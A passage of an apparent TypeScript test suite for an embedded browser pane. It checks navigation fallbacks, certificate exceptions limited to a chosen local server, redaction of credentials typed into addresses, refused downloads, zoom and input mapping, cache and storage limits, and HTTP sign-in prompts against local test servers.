    await page.navigate(`http://127.0.0.1:${server.port}/to-mail`);
    await until('the redirect', () => rec.of('external').length > 0);
    expect(rec.of('external')[0]).toEqual({ type: 'external', url: 'mailto:redirected@example.com', userGesture: false });
    expect(rec.of('load-failed').filter((e) => e.code !== -3)).toHaveLength(1);
  });

  it('passes by the failed secure try of an address loaded again over http, going Back and Forward', async () => {
    const rec = new Recorder();
    const first = `http://127.0.0.1:${server.port}/a.html`;
    const page = await open(first, rec);
    await until('page A', () => rec.of('title').some((e) => e.title === 'Page A'));
    // the plain http server cannot speak TLS: the secure try fails, and the http form loads instead
    const secure = `https://127.0.0.1:${server.port}/b.html`;
    const plain = `http://127.0.0.1:${server.port}/b.html`;
    await page.navigate(secure);
    await until('the secure try failed', () => rec.of('load-failed').some((e) => e.url === secure && e.code === -107));
    await page.navigateInstead(secure, plain);
    await until('page B', () => rec.of('navigated').some((e) => e.url === plain));
    const failures = rec.of('load-failed').length;
    page.goBack();
    await until('back on page A', () => page.url() === first && rec.of('navigated').at(-1)?.url === first);
    page.goForward();
    await until('forward on page B', () => page.url() === plain && rec.of('navigated').at(-1)?.url === plain);
    expect(rec.of('load-failed').slice(failures).filter((e) => e.code !== -3)).toEqual([]);
  });

  it('tells an address without the user name and password written into it, the page loading with them', async () => {
    const rec = new Recorder();
    const page = await open(`http://alice:s3cret@127.0.0.1:${server.port}/a.html`, rec);
    await until('page A', () => rec.of('title').some((e) => e.title === 'Page A'));
    expect(rec.of('navigated').map((e) => e.url)).toEqual([`http://127.0.0.1:${server.port}/a.html`]);
    expect(page.url()).toBe(`http://127.0.0.1:${server.port}/a.html`);
    await page.navigate(`http://alice:s3cret@127.0.0.1:${server.port}/b.html`);
    await until('page B', () => rec.of('navigated').length === 2);
    const port = await closedPort();
    await page.navigate(`http://alice:s3cret@127.0.0.1:${port}/`);
    await until('the failure', () => rec.of('load-failed').some((e) => e.code === -102));
    expect(rec.events.filter((e) => JSON.stringify(e).includes('s3cret'))).toEqual([]);
  });

  it('goes past an untrusted certificate only of the local server the user chose, by host and port, for later pages too', async () => {
    const tls = makeTestTls();
    // a dev server with a certificate of its own and a hot-reload socket
    const serve = () =>
      new Promise<{ port: number; close(): void }>((resolve) => {
        const s = https.createServer({ key: tls.key, cert: tls.cert }, (_req, res) => {
          res.writeHead(200, { 'content-type': 'text/html' });
          res.end('<title>dev</title><script>const w = new WebSocket("wss://" + location.host + "/hot"); w.onmessage = (e) => { document.title = e.data; };</script>');
        });
        const sockets = new WebSocketServer({ server: s });
        sockets.on('connection', (c) => c.send('hot reload ready'));
        s.listen(0, '127.0.0.1', () => {
          const port = (s.address() as net.AddressInfo).port;
          resolve({ port, close: () => { sockets.close(); s.closeAllConnections(); s.close(); } });
        });
      });
    const a = await serve();
    const b = await serve();
    try {
      const rec = new Recorder();
      const at = `https://127.0.0.1:${a.port}/`;
      const page = await open(at, rec);
      await until('the refusal', () => rec.of('load-failed').length > 0);
      expect(rec.of('load-failed')).toEqual([{ type: 'load-failed', code: -202, description: 'ERR_CERT_AUTHORITY_INVALID', url: at }]);
      expect(rec.of('navigated')).toHaveLength(0);
      for (const elsewhere of ['https://example.com/', 'https://10.0.0.5:8443/', `http://127.0.0.1:${a.port}/`, 'not an address']) expect(guests.allowCertificate(elsewhere)).toBe(false);
      expect(guests.allowCertificate(at)).toBe(true);
      await page.navigate(at);
      await until('the page and its hot-reload socket', () => rec.of('title').some((e) => e.title === 'hot reload ready'));
      // the same host on another port, with the same certificate, is still refused
      const other = `https://127.0.0.1:${b.port}/`;
      await page.navigate(other);
      await until('the refusal of the other port', () => rec.of('load-failed').some((e) => e.url === other));
      expect(rec.of('load-failed').find((e) => e.url === other)?.code).toBe(-202);
      // a page opened later (another pane) reaches the chosen server without a refusal
      const later = new Recorder();
      await open(at, later);
      await until('the later page and its socket', () => later.of('title').some((e) => e.title === 'hot reload ready'));
      expect(later.of('load-failed')).toHaveLength(0);
    } finally {
      a.close();
      b.close();
      rmSync(tls.dir, { recursive: true, force: true });
    }
  });

  it('refuses the location and holds an alert until it is answered', async () => {
    const geo = new Recorder();
    await open(`http://127.0.0.1:${server.port}/geo.html`, geo);
    // The page writes granted or refused into its title, so waiting for refused fails if
    // permission was given.
    await until('the geolocation answer', () => geo.of('title').some((e) => e.title.startsWith('refused')));
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/alert.html`, rec);
    await until('the dialog', () => rec.of('dialog').length > 0);
    expect(rec.of('dialog')[0]).toMatchObject({ dialogType: 'alert', message: 'hello there' });
    // alert blocks the page's script, so the title after is set only once this answer has released
    // it.
    page.answerDialog(true);
    await until('the page going on', () => rec.of('title').some((e) => e.title === 'after'));
  });

  // A click is a press with the button bit set followed by a release with it cleared, both at the
  // same point.
  function click(page: GuestPage, x: number, y: number): void {
    page.input({ kind: 'mouse', type: 'down', x, y, button: 'left', buttons: 1, clickCount: 1, modifiers: 0 });
    page.input({ kind: 'mouse', type: 'up', x, y, button: 'left', buttons: 0, clickCount: 1, modifiers: 0 });
  }

  it('hands the files chosen in the dialog to the file field, and a cancel leaves it empty', async () => {
    const dir = mkdtempSync(path.join(tmpdir(), 'diviv-chosen-'));
    writeFileSync(path.join(dir, 'a.txt'), 'hello');
    writeFileSync(path.join(dir, 'b.txt'), 'hi');
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/file.html`, rec);
    await until('the title', () => rec.of('title').some((e) => e.title === 'file'));
    // Clears flags left from earlier dialogs, so the exact comparisons below count only this
    // test's.
    asked.length = 0;
    choice = null;
    // In file.html the single field covers y 0 to 40 and the multiple field 40 to 80, so y 20 and
    // y 60 pick between them.
    click(page, 10, 20);
    await until('the dialog for the single field', () => asked.length === 1);
    expect(asked).toEqual([false]);
    choice = [path.join(dir, 'a.txt'), path.join(dir, 'b.txt')];
    click(page, 10, 60);
    // The title lists name and size in bytes: hello is 5 and hi is 2, which shows the page
    // received the real files and not just their names.
    await until('the chosen files in the multiple field', () => rec.of('title').some((e) => e.title === 'many:a.txt/5,b.txt/2'));
    expect(asked).toEqual([false, true]);
    choice = [path.join(dir, 'b.txt')];
    click(page, 10, 20);
    // Were the earlier cancel to fire a change event, an additional title starting with one: would
    // appear, and the comparison below would fail.
    await until('the chosen file in the single field', () => rec.of('title').some((e) => e.title === 'one:b.txt/2'));
    // the cancelled choice changed nothing
    expect(rec.of('title').map((e) => e.title).filter((t) => t.startsWith('one:'))).toEqual(['one:b.txt/2']);
  });

  it('refuses a download and reports it, saving nothing', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/download.html`, rec);
    await until('the title', () => rec.of('title').some((e) => e.title === 'download'));
    click(page, 10, 20);
    await until('the refused download', () => rec.of('download-denied').length > 0);
    expect(rec.of('download-denied')[0].filename).toBe('report.csv');
    expect(page.url()).toBe(`http://127.0.0.1:${server.port}/download.html`);
    // Searches the profile at any depth, so a copy left in one of its subfolders would be found
    // too.
    const saved = readdirSync(profile, { recursive: true }).map(String).filter((f) => f.endsWith('report.csv'));
    expect(saved).toEqual([]);
  });

  it('zooms the page as a desktop browser does: a smaller viewport drawn larger, clicks and lists where the pane shows them', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/zoom.html`, rec);
    await until('the title', () => rec.of('title').some((e) => e.title === 'zoom'));
    // At zoom 2 the 400 wide pane holds 200 page pixels at a device ratio of 2, which the page's
    // resize handler writes as 200x2.
    page.setView({ ...viewport, zoom: 2 }, true);
    await until('the zoomed layout', () => rec.of('title').some((e) => e.title === '200x2'));
    // the button is 100 page pixels wide from 50 down: at 200 % the pane shows it 200 wide from 100
    page.input({ kind: 'mouse', type: 'down', x: 150, y: 130, button: 'left', buttons: 1, clickCount: 1, modifiers: 0 });
    page.input({ kind: 'mouse', type: 'up', x: 150, y: 130, button: 'left', buttons: 0, clickCount: 1, modifiers: 0 });
    // Pane coordinates are halved on the way in: 150, 130 reaches the page as 75, 65, inside the
    // button.
    await until('the click on the button', () => rec.of('title').some((e) => e.title === 'clicked 75,65'));
    // y 180 is page pixel 90. The button ends at 80 and the select runs from there to 100, so this
    // opens the list.
    page.input({ kind: 'mouse', type: 'down', x: 20, y: 180, button: 'left', buttons: 1, clickCount: 1, modifiers: 0 });
    page.input({ kind: 'mouse', type: 'up', x: 20, y: 180, button: 'left', buttons: 0, clickCount: 1, modifiers: 0 });
    const list = await until('the select list', () => rec.of('select')[0]);
    // The list's place is reported in pane pixels: the select's lower edge at 100 becomes 200, and
    // its width of 80 becomes 160.
    expect({ x: list.x, y: list.y, width: list.width }).toEqual({ x: 0, y: 200, width: 160 });
    // Answers the open list before the view changes again.
    page.chooseSelectOption(0);
    // A view without a zoom means 100 %, so the layout returns to 400 wide at ratio 1.
    page.setView(viewport, true);
    await until('back to 100 %', () => rec.of('title').some((e) => e.title === '400x1'));
    // room for a loaded machine: two relayouts and three round trips through the guest browser
  }, 45_000);

  it('takes a press given the moment the zoom changed at the place the pane shows at the new zoom', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/zoom-presses.html`, rec);
    await until('the title', () => rec.of('title').some((e) => e.title === 'presses'));
    // the pane's point 150,130 at 200 % and 75,65 at 100 % are both the page's 75,65
    for (let round = 0; round < 2; round++) {
      for (const [zoom, x, y] of [
        [2, 150, 130],
        [1, 75, 65],
      ] as const) {
        const n = round * 2 + (zoom === 2 ? 1 : 2);
        page.setView({ ...viewport, zoom }, true);
        click(page, x, y);
        const layout = zoom === 2 ? '200x2' : '400x1';
        await until(`press ${n} at the page's 75,65 on its ${layout} layout`, () => rec.of('title').some((e) => e.title === `press ${n} at 75,65 on ${layout}`), 15_000).catch((err: Error) => {
          throw new Error(`${err.message}; titles: ${rec.of('title').map((e) => e.title).join('; ')}`);
        });
      }
    }
  }, 90_000);

  it('keeps the pages\' cache on disk within its bound however much they fetch', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/many.html`, rec);
    await until('every fetch answered', () => rec.of('title').some((e) => e.title === `fetched ${BLOB_FETCHES}`), 30_000);
    await page.close();
    const where = [profile, process.env.XDG_CACHE_HOME ?? path.join(process.env.HOME ?? appData, '.cache')];
    expect(BLOB.length * BLOB_FETCHES).toBeGreaterThan(6 * cacheBytes);
    // the browser writes its entries and trims the cache behind the page, on threads a loaded
    // machine runs late: a cache without a bound never comes back under it, a bounded one does
    let last = -1;
    await until('the cache settled within its bound', async () => {
      await new Promise((r) => setTimeout(r, 500));
      const now = cacheBytesUnder(where);
      const settled = now === last && now > 0 && now <= 2 * cacheBytes;
      last = now;
      return settled;
    }, 30_000);
  });

  it('lets a site store no more than its bound, and says so to the site', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/store.html`, rec);
    const title = await until('the site stored what it could', () => rec.of('title').find((e) => e.title !== 'storing')?.title, 30_000);
    // 80 MB asked for; four 4 MB entries fit under the bound of 16 MB
    expect(title).toMatch(/^refused after [0-4]: QuotaExceededError$/);
    await page.close();
  });

  it('stops sending frames while hidden and closes its target', async () => {
    const rec = new Recorder();
    const page = await open(`http://127.0.0.1:${server.port}/b.html`, rec);
    await until('a frame', () => rec.frames.length > 0);
    // The page keeps running while hidden: it still navigates and reports its title.
    page.setView(viewport, false);
    await page.navigate(`http://127.0.0.1:${server.port}/a.html`);
    await until('the title', () => rec.of('title').some((e) => e.title === 'Page A'));
    const seen = rec.frames.length;
    page.setView({ width: 300, height: 200, scale: 2 }, true);
    // 300 wide at scale 2 makes frames 600 wide. Earlier frames came from the 400 wide view, so
    // the width proves the new view took effect.
    await until('a frame after showing', () => rec.frames.length > seen && rec.frames.at(-1)!.width === 600);
    await page.close();
    expect(page.isClosed()).toBe(true);
    // Includes the page closed just above, so a second close must also resolve without an error.
    for (const p of opened) await p.close();
  });

  it("asks the user for a sign-in that a page's own script meets, instead of leaving the call waiting for ever", async () => {
    const asked: string[] = [];
    const rec = new Recorder();
    const auth = (challenge: { realm: string }) => {
      asked.push(challenge.realm);
      return Promise.resolve({ username: 'carol', password: 'pw' });
    };
    await guests.open({ url: `http://127.0.0.1:${server.port}/calls-api.html`, viewport, visible: true, sink: rec.sink, internalSchemes: ['http', 'https', 'about', 'data', 'file'], documentScripts: [], auth });
    await until('the calls answered', () => rec.of('title').some((e) => e.title.startsWith('api ')));
    expect(rec.of('title').at(-1)?.title).toBe('api 200 200');
    expect(asked.length).toBeGreaterThan(0);
    expect(new Set(asked)).toEqual(new Set(['api']));
  });

  it("asks once for the sign-in that a page's calls all meet at the same time", async () => {
    const asked: string[] = [];
    const rec = new Recorder();
    const auth = async (challenge: { realm: string }) => {
      asked.push(challenge.realm);
      // the user answers once every call has been refused, so that all wait on the question
      await until('every call refused', () => refusedCalls >= 4);
      return { username: 'carol', password: 'pw' };
    };
    await guests.open({ url: `http://localhost:${server.port}/many-calls.html`, viewport, visible: true, sink: rec.sink, internalSchemes: ['http', 'https', 'about', 'data', 'file'], documentScripts: [], auth });
    await until('the calls answered', () => rec.of('title').some((e) => e.title.startsWith('shown ')));
    expect(rec.of('title').at(-1)?.title).toBe('shown 4');
    expect(asked).toEqual(['api']);
  });

  // Each case has a server of its own: the browser keeps a sign-in it made for the rest of the run.
  async function openPictures(pathname: string, rec: Recorder, auth?: (challenge: { realm: string }) => Promise<{ username: string; password: string } | null>): Promise<void> {
    const own = await startServer();
    try {
      opened.push(await guests.open({ url: `http://127.0.0.1:${own.port}${pathname}`, viewport, visible: true, sink: rec.sink, internalSchemes: ['http', 'https', 'about', 'data', 'file'], documentScripts: [], auth }));
      await until('the page loaded', () => rec.of('title').some((e) => e.title.startsWith('pictures ')));
    } finally {
      own.close();
    }
  }

  it.each([
    { answer: { username: 'dave', password: 'pics' }, shown: 'pictures 12 rgb(1, 2, 3) true' },
    { answer: null, shown: 'pictures 0 rgb(0, 0, 0) false' },
  ])('asks once for the sign-in of the pictures, style sheet and script of a page that has none, and the page loads signed in or not ($shown)', async ({ answer, shown }) => {
    const asked: string[] = [];
    const rec = new Recorder();
    const before = refusedPictures;
    await openPictures('/pictures.html', rec, async (challenge) => {
      asked.push(challenge.realm);
      // the user answers once the first wave was refused, so that it waits on the one question
      await until('the first wave refused', () => refusedPictures - before >= 5);
      return answer;
    });
    expect(rec.of('title').at(-1)?.title).toBe(shown);
    expect(asked).toEqual(['pictures']);
  });

  it("cancels the sign-in of a page's pictures when there is nobody to ask, and asks for the page's own and then for its pictures'", async () => {
    const silent = new Recorder();
    await openPictures('/pictures.html', silent);
    expect(silent.of('title').at(-1)?.title).toBe('pictures 0 rgb(0, 0, 0) false');

    const asked: string[] = [];
    const team = new Recorder();
    await openPictures('/team-pictures.html', team, (challenge) => {
      asked.push(challenge.realm);
      return Promise.resolve(challenge.realm === 'team' ? { username: 'alice', password: 's3cret' } : { username: 'dave', password: 'pics' });
    });
    expect(team.of('title').at(-1)?.title).toBe('pictures 12 rgb(1, 2, 3) true');
    expect(asked).toEqual(['team', 'pictures']);
  });

  it('signs in with a user name and password written into the address, asks the user when they are refused, and keeps them in none of its files', async () => {
    const asked: string[] = [];
    const auth = (challenge: { realm: string }) => {
      asked.push(challenge.realm);
      return Promise.resolve(null);
    };
    const typed = new Recorder();
    await guests.open({ url: `http://alice:s3cret@127.0.0.1:${server.port}/private.html`, viewport, visible: true, sink: typed.sink, internalSchemes: ['http', 'https', 'about', 'data', 'file'], documentScripts: [], auth });
    await until('the private page', () => typed.of('title').some((e) => e.title === 'Private'));
    expect(asked).toEqual([]);

    const wrong = new Recorder();
    const page = await guests.open({ url: 'about:blank', viewport, visible: true, sink: wrong.sink, internalSchemes: ['http', 'https', 'about', 'data', 'file'], documentScripts: [], auth });
    // another origin: the browser keeps a sign-in it made for the rest of the run
    await page.navigate(`http://bob:nope@localhost:${server.port}/private.html`);
    await until('the refusal', () => wrong.of('title').some((e) => e.title === 'Refused'));
    expect(asked).toEqual(['team']);

    await guests.shutdown();
    const holding = readdirSync(profile, { recursive: true, withFileTypes: true })
      .filter((entry) => entry.isFile())
      .map((entry) => path.join(entry.parentPath, entry.name))
      .filter((file) => readFileSync(file).includes('s3cret') || readFileSync(file).includes('nope'));
    expect(holding).toEqual([]);
  });
});
